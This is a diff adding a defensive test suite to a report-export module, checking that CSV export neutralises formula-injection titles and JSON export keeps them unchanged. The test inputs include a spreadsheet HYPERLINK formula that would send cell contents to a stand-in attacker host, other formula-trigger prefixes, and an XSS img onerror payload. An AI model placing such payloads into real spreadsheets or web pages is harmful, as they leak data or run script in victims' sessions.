@@ -1,3 +1,5 @@
+import Papa from 'papaparse';
+
 import { demoCatalog, demoReport } from './demo';
 import { REPORT_CSV_FILE_NAME, REPORT_JSON_FILE_NAME, exportMetadata, reportCsvText, reportJsonDocument, reportJsonText } from './exportFiles';
 import { DEFAULT_REPORT } from './settings';
@@ -76,5 +78,24 @@ describe('report export files', () => {
       '"date","partner_wo_nds","shows"',
     ]);
     expect(blocks[1].split('\r\n')).toHaveLength(9 + 30);
+  });
+});
+
+describe('hostile titles in the report files', () => {
+  test.each([
+    '=HYPERLINK("http://attacker.example/?"&A1,"open")',
+    '\uFEFF @SUM(1+1)',
+    '\t-2+3',
+    '<img src=x onerror="alert(1)">',
+    'a "quoted", line\r\nbreak',
+  ])('%j stays text in the CSV and unchanged in the JSON', (title) => {
+    const hostile: StatsReport = { ...CURRENT, points: [{ dimensions: { date: '2026-11-01', site: title }, measures: [{ shows: 1 }] }] };
+    const scoped: ReportResult = { ...result(null), current: hostile, scope: { kind: 'site', title, value: { domain: 'x' } } };
+    const cells = Papa.parse<string[]>(reportCsvText(scoped, false).slice(1)).data;
+    const guarded = /^[\s\uFEFF]*[=+@-]/.test(title) ? "'" + title : title;
+    expect(cells.find((row) => row[0] === 'scope')).toEqual(['scope', guarded]);
+    expect(cells[cells.length - 1]).toEqual(['2026-11-01', guarded, '', '1']);
+    const document = JSON.parse(reportJsonText(scoped, false));
+    expect([document.metadata.scope, document.current.points[0].dimensions.site]).toEqual([title, title]);
   });
 });
